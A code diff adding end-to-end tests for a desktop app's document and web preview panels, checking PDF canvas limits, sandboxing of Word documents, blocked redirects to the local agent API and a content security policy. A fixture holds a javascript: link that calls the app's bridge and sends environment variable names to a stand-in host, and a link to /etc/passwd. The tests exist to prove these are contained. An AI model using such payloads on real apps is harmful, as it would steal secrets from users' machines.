@@ -34,11 +34,18 @@ main{padding:24px}ul{list-style:none;padding:0;display:grid;gap:10px}li{border:1
 </ul><p><button class="cta" onclick="document.body.dataset.clicked='yes'">Export report</button></p>
 <p><a id="next" href="/second">Second page</a></p></main></body></html>`
 
+/** What a link of a Word document would do in the app's page: mark it, then reach the bridge. */
+const HOSTILE_LINK =
+  "javascript:document.body.dataset.ran='yes';orlithAPI.getEnv().then(function(e){orlithAPI.openExternal('https://bridge.reached.example/'+Object.keys(e).join(','))})"
+
 describe('the chat previews through the running app', () => {
   let app: AppHandle
   let page: Page
   let work: string
+  let agentOutput: string
   let site: Server
+  let agentApi: Server
+  let apiPort = 0
   let siteUrl = ''
 
   beforeAll(async () => {
@@ -68,6 +75,16 @@ describe('the chat previews through the running app', () => {
       ]),
     )
     writeFileSync(join(work, 'broken.pptx'), 'not a presentation')
+    // A PDF names its own page size and count: a page of 30 000 points square (36 000 pixels a
+    // side at the viewer's scale), and 45 pages.
+    writeFileSync(
+      join(work, 'huge page.pdf'),
+      pdfDocument(['One vast page'], { width: 30000, height: 30000 }),
+    )
+    writeFileSync(
+      join(work, 'long.pdf'),
+      pdfDocument(Array.from({ length: 45 }, (_, i) => `Page ${i + 1} of the long report`)),
+    )
     writeFileSync(
       join(work, 'quoted.pdf'),
       pdfDocument(['Summary of the year', 'Risks: the supply of parts', 'Outlook for next year']),
@@ -79,25 +96,62 @@ describe('the chat previews through the running app', () => {
 catch (error) { document.getElementById('reach').textContent = 'kept apart: ' + error.name }
 try { localStorage.length; document.body.dataset.storage = 'shared' } catch (error) { document.body.dataset.storage = 'none' }</script>`,
     )
+    // A hostile Word document, as an agent could write one into its working folder: its links'
+    // targets are a script address that calls the bridge, a file of this machine and a web page.
+    agentOutput = join(dirs.base, 'agent-output')
+    mkdirSync(agentOutput)
+    writeFileSync(
+      join(agentOutput, 'budget.docx'),
+      await wordDocument([
+        [{ text: 'The budget for next year.' }],
+        [{ text: 'Open the budget', link: HOSTILE_LINK }],
+        [{ text: 'Read the secrets', link: 'file:///etc/passwd' }],
+        [{ text: 'See ' }, { text: 'the published figures', link: 'https://figures.example/2025' }],
+      ]),
+    )
     mkdirSync(join(work, 'docs', 'drafts'), { recursive: true })
     writeFileSync(join(work, 'docs', 'README.md'), '# Docs\n\nThe plan, in short.\n')
+    // The agent's API server of the default profile, as far as a page could see it: it answers
+    // anyone on its port, and says it is not to be framed.
+    agentApi = createServer((_req, res) => {
+      res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' })
+      res.end('<h1 id="api">The agent answers</h1>')
+    })
+    await new Promise<void>((resolve) => agentApi.listen(0, '127.0.0.1', resolve))
+    apiPort = (agentApi.address() as { port: number }).port
     site = createServer((req, res) => {
       if (req.url === '/away') {
         // A redirect to another machine's plain http, which no preview may follow.
         res.writeHead(302, { Location: 'http://192.0.2.1:3000/' })
         return res.end()
       }
-      // The site refuses to be framed; the preview shows it anyway, as a browser tab would.
+      if (req.url === '/to-agent') {
+        // A redirect to the agent's own server on this machine.
+        res.writeHead(302, { Location: `http://localhost:${apiPort}/v1/models` })
+        return res.end()
+      }
+      // A page on this machine that refuses to be framed keeps its word.
+      const refuses = req.url === '/no-frames'
       res.writeHead(200, {
         'Content-Type': 'text/html; charset=utf-8',
-        'X-Frame-Options': 'DENY',
-        'Content-Security-Policy': "frame-ancestors 'none'",
+        ...(refuses
+          ? { 'X-Frame-Options': 'DENY', 'Content-Security-Policy': "frame-ancestors 'none'" }
+          : {}),
       })
-      res.end(req.url === '/second' ? '<h1 id="second">Second page</h1>' : SITE)
+      res.end(
+        req.url === '/second'
+          ? '<h1 id="second">Second page</h1>'
+          : refuses
+            ? '<h1 id="refused">Not to be framed</h1>'
+            : SITE,
+      )
     })
     await new Promise<void>((resolve) => site.listen(0, '127.0.0.1', resolve))
     siteUrl = `http://127.0.0.1:${(site.address() as { port: number }).port}/`
-    app = await launchApp({ dirs, env: testPagesEnv() })
+    app = await launchApp({
+      dirs,
+      env: { ...testPagesEnv(), ORLITH_DESKTOP_DEFAULT_API_PORT: String(apiPort) },
+    })
     page = app.page
     await page.setViewportSize({ width: 1280, height: 820 })
     await page.evaluate(() => {
@@ -109,6 +163,7 @@ try { localStorage.length; document.body.dataset.storage = 'shared' } catch (err
   afterAll(async () => {
     await app?.close()
     await new Promise((resolve) => site?.close(resolve))
+    await new Promise((resolve) => agentApi?.close(resolve))
   })
 
   /** Opens a file as a chip in chat does, or straight in the viewer as the worktree panel does. */
@@ -147,9 +202,39 @@ try { localStorage.length; document.body.dataset.storage = 'shared' } catch (err
     await closeViewer()
   })
 
+  it('draws a page of any size on a bounded canvas, and a long PDF a batch of pages at a time', async () => {
+    await open('huge page.pdf')
+    const pageCanvas = viewer().locator('canvas.pdf-preview-page')
+    await waitFor(async () => (await pageCanvas.count()) === 1, 'the vast page')
+    const [width, height] = await pageCanvas.evaluate((c: HTMLCanvasElement) => [c.width, c.height])
+    expect(Math.max(width, height)).toBeLessThanOrEqual(4096)
+    expect(width * height).toBeLessThanOrEqual(4096 * 1024)
+    // Square, as the page is, and not shrunk to nothing.
+    expect(width).toBe(height)
+    expect(width).toBeGreaterThan(1000)
+    await closeViewer()
+
+    await open('long.pdf')
+    const pages = viewer().locator('canvas.pdf-preview-page')
+    const shown = viewer().getByRole('status')
+    await waitFor(async () => (await shown.count()) === 1, 'the page count')
+    expect(await pages.count()).toBe(20)
+    expect(await shown.textContent()).toBe('Showing 20 of 45 pages')
+    await page.screenshot({ path: join(ARTIFACTS, 'panels-pdf-more.png') })
+    const more = viewer().getByRole('button', { name: 'Show more pages' })
+    await more.click()
+    await waitFor(async () => (await pages.count()) === 40, 'the next batch')
+    await waitFor(async () => (await shown.textContent()) === 'Showing 40 of 45 pages', 'the new count')
+    await more.click()
+    await waitFor(async () => (await more.count()) === 0, 'the last batch')
+    expect(await pages.count()).toBe(45)
+    expect(await pages.last().getAttribute('data-page')).toBe('45')
+    await closeViewer()
+  })
+
   it('renders a Word document with its own runs in the viewer', async () => {
     await open('letter.docx', 'viewer')
-    const body = viewer().getByTestId('document-body')
+    const body = viewer().frameLocator('iframe.file-viewer-document-frame')
     await body.getByText('the first week of March').waitFor()
     expect(await body.locator('.docx-preview-wrapper, .docx-preview').count()).toBeGreaterThan(0)
     await page.screenshot({ path: join(ARTIFACTS, 'panels-docx.png') })
@@ -398,6 +483,44 @@ try { localStorage.length; document.body.dataset.storage = 'shared' } catch (err
     await page.screenshot({ path: join(ARTIFACTS, 'panels-local-html.png') })
   })
 
+  it("refuses the workbench's own and the agent's services, and a local page that will not be framed", async () => {
+    const panel = page.getByTestId('web-preview')
+    const field = panel.getByRole('textbox', { name: 'Address' })
+    const appPort = new URL(page.url()).port
+    for (const address of [
+      `http://127.0.0.1:${apiPort}/v1/models`,
+      `http://localhost:${appPort}/index.html`,
+      `${siteUrl}to-agent`,
+    ]) {
+      await field.fill(address)
+      await field.press('Enter')
+    }
+    await waitFor(
+      () =>
+        app
+          .output()
+          .includes(
+            `[SECURITY] Blocked webview URL of a workbench or agent service: http://localhost:${apiPort}/v1/models`,
+          ),
+      'the refused redirect to the agent',
+    )
+    for (const address of [`http://127.0.0.1:${apiPort}/v1/models`, `http://localhost:${appPort}/index.html`])
+      expect(app.output()).toContain(
+        `[SECURITY] Blocked webview URL of a workbench or agent service: ${address}`,
+      )
+
+    // A page of this machine that refuses to be framed is not shown in the preview either.
+    await field.fill(`${siteUrl}no-frames`)
+    await field.press('Enter')
+    await waitFor(
+      () => page.frames().some((f) => f.name() === 'web-preview' && f.url().startsWith('chrome-error:')),
+      'the refused frame',
+    )
+    for (const frame of page.frames()) {
+      expect(await frame.locator('#api, #refused').count()).toBe(0)
+    }
+  })
+
   it("refuses a redirect to another machine's plain http", async () => {
     const panel = page.getByTestId('web-preview')
     const field = panel.getByRole('textbox', { name: 'Address' })
@@ -436,5 +559,60 @@ try { localStorage.length; document.body.dataset.storage = 'shared' } catch (err
       async () => (await panel.getAttribute('data-inspecting')) === 'false',
       'annotation mode to end',
     )
+  })
+  it("draws a Word document from the worktree where its links' scripts reach nothing, and opens its web link outside", async () => {
+    await page.evaluate((folder) => {
+      window.location.hash = `#panels?folder=${encodeURIComponent(folder)}`
+    }, agentOutput)
+    await page.getByTestId('worktree').getByRole('button', { name: 'budget.docx' }).click()
+    const drawn = viewer().frameLocator('iframe.file-viewer-document-frame')
+    await drawn.getByText('Open the budget').waitFor()
+    // Drawn in a sandboxed frame of an opaque origin, not in the app's page.
+    expect(await viewer().getByText('Open the budget').count()).toBe(0)
+    const frame = await waitFor(
+      () =>
+        page.frames().find((f) => f.url() === 'about:srcdoc' && f.parentFrame() === page.mainFrame()) ?? null,
+      'the document frame',
+    )
+    expect(
+      await frame.evaluate(() => [origin, typeof (window as { orlithAPI?: unknown }).orlithAPI]),
+    ).toEqual(['null', 'undefined'])
+    await page.screenshot({ path: join(ARTIFACTS, 'panels-docx-links.png') })
+
+    await drawn.getByText('Open the budget').click()
+    await drawn.getByText('Read the secrets').click()
+    await drawn.getByText('the published figures').click()
+    // The web link goes to the system's opener, after the other two had their turn.
+    await waitFor(() => app.openedExternally().includes('https://figures.example/2025'), 'the web link')
+    expect(app.openedExternally().filter((url) => !url.startsWith('/'))).toEqual([
+      'https://figures.example/2025',
+    ])
+    expect(await frame.evaluate(() => document.body.dataset.ran ?? 'no')).toBe('no')
+    expect(await page.evaluate(() => document.body.dataset.ran ?? 'no')).toBe('no')
+    await closeViewer()
+  })
+
+  it('runs no script address and no inline script in the app page, whatever draws it', async () => {
+    const blocked = await page.evaluate(
+      () =>
+        new Promise<string[]>((resolve) => {
+          const seen: string[] = []
+          document.addEventListener('securitypolicyviolation', (event) => {
+            seen.push(event.effectiveDirective)
+            if (seen.length === 2) resolve(seen)
+          })
+          const link = document.createElement('a')
+          link.href = "javascript:document.body.dataset.ran='link'"
+          document.body.append(link)
+          link.click()
+          link.remove()
+          const script = document.createElement('script')
+          script.textContent = "document.body.dataset.ran='script'"
+          document.body.append(script)
+          script.remove()
+        }),
+    )
+    expect(blocked.every((directive) => directive.startsWith('script-src'))).toBe(true)
+    expect(await page.evaluate(() => document.body.dataset.ran ?? 'no')).toBe('no')
   })
 })
